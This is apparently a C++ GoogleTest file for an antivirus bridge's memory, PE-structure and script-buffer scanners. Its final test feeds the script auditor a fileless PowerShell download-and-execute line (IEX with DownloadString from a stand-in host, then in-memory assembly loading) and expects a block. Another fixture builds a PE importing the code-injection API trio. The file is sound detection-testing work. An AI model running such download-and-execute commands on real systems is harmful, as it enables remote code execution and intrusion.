// Memory, PE-structure and script-buffer verdicts.
#include <gtest/gtest.h>

#include <string>

#include "bridge/protection_bridge/tests/bridge_fixture.h"
#include "bridge/protection_bridge/verdict_scans.h"
#include "fake_file_mapping.h"
#include "fake_process_memory.h"
#include "formats/testing/image_builders.h"
#include "velk/platform/process_memory.h"

namespace velk::bridge {
namespace {

using platform::testing::FakeFileMapping;
using platform::testing::FakeProcessMemory;

// Replaces the process memory reader with a fake for the length of a test. The fake is declared
// before the override, so it is destroyed after it and the override never refers to a dead object.
class VerdictScans : public BridgeTest {
 protected:
  FakeProcessMemory memory_;
  ScopedOverride<platform::ProcessMemory> use_memory_{memory_};
};

TEST_F(VerdictScans, MemoryScanOfAnUnopenableProcessIsUnknownAndCounted) {
  // The fake holds no process with this pid, so opening it is denied. That gives an unknown
  // verdict and not an error, and unknown does not permit execution.
  auto a = scan_memory_pid(4242);
  ASSERT_TRUE(a.ok()) << a.error();
  EXPECT_EQ(a->verdict, "unknown");
  EXPECT_FALSE(a->mayExecute);
  EXPECT_EQ(a->regionsScanned, 0u);
  EXPECT_EQ(a->backend, "virtualqueryex-readprocessmemory");
  EXPECT_NE(a->reason.find("Access is denied."), std::string::npos) << a->reason;
  // The reason is repeated as the only evidence entry, so a reader of the evidence alone still
  // sees why.
  EXPECT_EQ(a->evidence, std::vector<std::string>{a->reason});
  const BridgeCounters c = counters();
  EXPECT_EQ(c.unknowns, 1u);
  EXPECT_EQ(c.scans, 1u);
  EXPECT_EQ(c.blocks, 0u);
}

TEST_F(VerdictScans, MemoryScanOfACleanProcessAllowsAndCountsOnlyTheScan) {
  platform::MemoryRegion data{.base = 0x10000, .size = 4096, .committed = true, .guard = false,
                              .protection = platform::page::ReadWrite, .type = platform::RegionType::Private};
  memory_.put(77, {{data, std::string(4096, 'a')}});
  auto a = scan_memory_pid(77);
  ASSERT_TRUE(a.ok()) << a.error();
  EXPECT_EQ(a->verdict, "allow");
  EXPECT_EQ(a->reason, "no unbacked RWX");
  EXPECT_TRUE(a->mayExecute);
  EXPECT_TRUE(a->evidence.empty());
  const BridgeCounters c = counters();
  EXPECT_EQ(c.scans, 1u);
  // An allowed memory scan raises the scan counter only; the allow counter is left alone.
  EXPECT_EQ(c.unknowns + c.blocks + c.allows, 0u);
}

TEST_F(VerdictScans, MemoryScanOfUnbackedRwxBlocksAndLogsAnAmtsoRecord) {
  // Private memory has no file behind it, and this region is writable and executable at once. Its
  // content is all zeros, so the block follows from the region's type and protection and not from
  // the bytes.
  platform::MemoryRegion rwx{.base = 0x20000, .size = 4096, .committed = true, .guard = false,
                             .protection = platform::page::ExecuteReadWrite, .type = platform::RegionType::Private};
  memory_.put(78, {{rwx, std::string(4096, '\0')}});
  auto a = scan_memory_pid(78);
  ASSERT_TRUE(a.ok()) << a.error();
  EXPECT_EQ(a->verdict, "block");
  EXPECT_FALSE(a->mayExecute);
  EXPECT_EQ(a->regionsScanned, 0u);
  EXPECT_EQ(counters().blocks, 1u);
  // The records are read through the bridge lock, which the finished scan no longer holds.
  auto access = lock_bridge();
  ASSERT_TRUE(access.ok());
  const auto records = (*access)->amtso->records();
  ASSERT_EQ(records.size(), 1u);
  // A memory scan has no file, so the pid takes the place of the path in the record.
  EXPECT_EQ(records[0].path, "pid:78");
  EXPECT_EQ(records[0].cmdline, "memory_guard");
  EXPECT_TRUE(records[0].blocked);
}

// A process that cannot be opened still yields a verdict, whereas a poisoned lock makes the call
// fail.
TEST_F(VerdictScans, PoisonedLockIsTheMemoryScansOnlyError) {
  testing::poison_bridge_lock();
  auto a = scan_memory_pid(1);
  ASSERT_FALSE(a.ok());
  EXPECT_EQ(a.error(), "av_bridge lock poisoned");
}

// Files above 4 MiB go through the mapping facility; the answer is the same.
TEST_F(VerdictScans, PeScanReadsUpToFourMebibytesAndMapsAbove) {
  // The fake records which files were mapped, which is how the test sees the path taken to the
  // bytes.
  FakeFileMapping mapping;
  ScopedOverride<platform::FileMapping> use_mapping(mapping);
  testimg::Buf image = testimg::build_pe({});
  // Pads the same image with zeros to the wanted size, so that the files differ in length only.
  const auto sized = [&](const std::string& name, std::size_t size) {
    testimg::Buf b = image;
    b.resize(size, 0);
    return put(name, std::string(b.begin(), b.end()));
  };
  // 4 * 1048576 = 4194304 bytes is the largest size that is read directly; one byte more is
  // mapped.
  const std::string exact = sized("exact.exe", 4194304);
  const std::string above = sized("above.exe", 4194305);
  const std::string small = sized("small.exe", 1048576);
  const std::string big = sized("big.exe", 5 * 1048576);

  auto r_exact = scan_pe_path(exact);
  ASSERT_TRUE(r_exact.ok()) << r_exact.error();
  EXPECT_TRUE(mapping.mapped().empty());
  auto r_above = scan_pe_path(above);
  ASSERT_TRUE(r_above.ok()) << r_above.error();
  ASSERT_EQ(mapping.mapped().size(), 1u);
  EXPECT_EQ(mapping.mapped()[0], fs::path(above));

  auto r_small = scan_pe_path(small);
  auto r_big = scan_pe_path(big);
  ASSERT_TRUE(r_small.ok() && r_big.ok());
  // Only the big file adds an entry; the 1 MiB file is read without mapping.
  EXPECT_EQ(mapping.mapped().size(), 2u);
  EXPECT_EQ(r_small->verdict, r_big->verdict);
  EXPECT_EQ(r_small->isValidPe, r_big->isValidPe);
  // The mapped bytes are the file's: the answer is the structural scan's own.
  const std::string big_bytes = velk::testing::read_file(big);
  // Scanning the same bytes directly gives a reference that does not depend on how they were
  // loaded.
  const PeScanResult direct = scan_pe(bin::as_bytes(big_bytes));
  ASSERT_TRUE(std::holds_alternative<StructuralInconclusive>(direct));
  EXPECT_EQ(r_big->reason, std::get<StructuralInconclusive>(direct).message);
  EXPECT_EQ(r_small->statement, "PE structural scan only \u2014 not a claim of full Windows AV / WHQL coverage.");

  // A refused mapping fails the scan with the platform's own text; there is no fallback to plain
  // reading.
  mapping.refusal = "The process cannot access the file because it is being used by another process.";
  auto refused = scan_pe_path(big);
  ASSERT_FALSE(refused.ok());
  EXPECT_EQ(refused.error(), *mapping.refusal);
  // The mapping still refuses here, yet the error names the missing file, so that is reported in
  // its own right.
  auto missing = scan_pe_path((files() / "missing.exe").string());
  ASSERT_FALSE(missing.ok());
  EXPECT_EQ(missing.error(), "No such file or directory");
}

TEST_F(VerdictScans, PeVerdictsOtherThanAllowNeverClaimPackingOrSignature) {
  // Not an image at all, a PE whose headers parse but whose scan is
  // inconclusive, and an injection-importing image the scan judges a threat.
  testimg::PeSpec injector;
  // Allocating memory in another process, writing to it and starting a thread there are together
  // the classic pattern of code injection.
  injector.imports = {{"kernel32.dll", {"VirtualAllocEx", "WriteProcessMemory", "CreateRemoteThread"}}};
  injector.dll_characteristics = 0;
  const testimg::Buf inj = testimg::build_pe(injector);
  const std::string text = put("notes.txt", "hello");
  const std::string threat = put("inject.exe", std::string(inj.begin(), inj.end()));
  for (const std::string& path : {text, threat}) {
    auto r = scan_pe_path(path);
    ASSERT_TRUE(r.ok()) << r.error();
    // The flags are only promised to be false for verdicts other than allow, so an allowed file is
    // passed over.
    if (r->verdict == "allow") continue;
    EXPECT_FALSE(r->isPacked) << path;
    EXPECT_FALSE(r->hasAuthenticode) << path;
    EXPECT_FALSE(r->mayExecute) << path;
  }
  auto t = scan_pe_path(text);
  // Plain text is not an error but an unknown verdict, with the reason repeated as evidence.
  EXPECT_EQ(t->verdict, "unknown");
  EXPECT_EQ(t->evidence, std::vector<std::string>{t->reason});
  EXPECT_FALSE(t->isValidPe);
}

TEST(PeStructuralSummary, FillsHeaderFlagsForAnInconclusiveImage) {
  // TLS present, no ASLR, no NX: the summary reports what the headers show.
  testimg::PeSpec spec;
  // ASLR and NX support are bits of this header field, so zero turns both off.
  spec.dll_characteristics = 0;
  spec.tls = {0x1000, 0x18};
  const testimg::Buf b = testimg::build_pe(spec);
  const PeStructuralReport r = pe_structural_summary(b);
  EXPECT_TRUE(r.isValidPe);
  EXPECT_TRUE(r.missingAslr);
  EXPECT_TRUE(r.missingNx);
  EXPECT_FALSE(r.isPacked);
  EXPECT_FALSE(r.hasAuthenticode);
  EXPECT_GT(r.entropy, 0.0);
  // Input that is no image still gets a report: the measured values stay at zero and a single
  // indicator is given.
  const PeStructuralReport none = pe_structural_summary(bin::as_bytes("plain text"));
  EXPECT_FALSE(none.isValidPe);
  EXPECT_EQ(none.entropy, 0.0);
  EXPECT_EQ(none.score, 0.0f);
  ASSERT_EQ(none.indicators.size(), 1u);
}

TEST(ScriptAudit, CleanBufferAllowsAndTheCapabilityRowIsHonest) {
  const ScriptAuditAnswer clean = audit_script_buffer("echo hello");
  EXPECT_EQ(clean.verdict, "allow");
  EXPECT_EQ(clean.reason, "no fileless pattern");
  EXPECT_TRUE(clean.mayExecute);
  EXPECT_FALSE(clean.liveAmsiHook);
  const ScriptAuditCapability cap = script_audit_capability();
  // The answer carries the same statement as the capability row, so the two cannot describe the
  // coverage differently.
  EXPECT_EQ(clean.statement, cap.statement);
  EXPECT_EQ(cap.backend, "deobfuscate+yara-memory");
  EXPECT_EQ(cap.platform, "windows");

  // The sample combines running a downloaded string with loading an assembly from memory, both
  // typical of scripts that leave no file on disk.
  const ScriptAuditAnswer bad =
      audit_script_buffer("IEX (New-Object Net.WebClient).DownloadString('http://x/a.ps1'); [Reflection.Assembly]::Load($b)");
  EXPECT_EQ(bad.verdict, "block");
  EXPECT_FALSE(bad.mayExecute);
  EXPECT_FALSE(bad.evidence.empty());
}

}  // namespace
}  // namespace velk::bridge
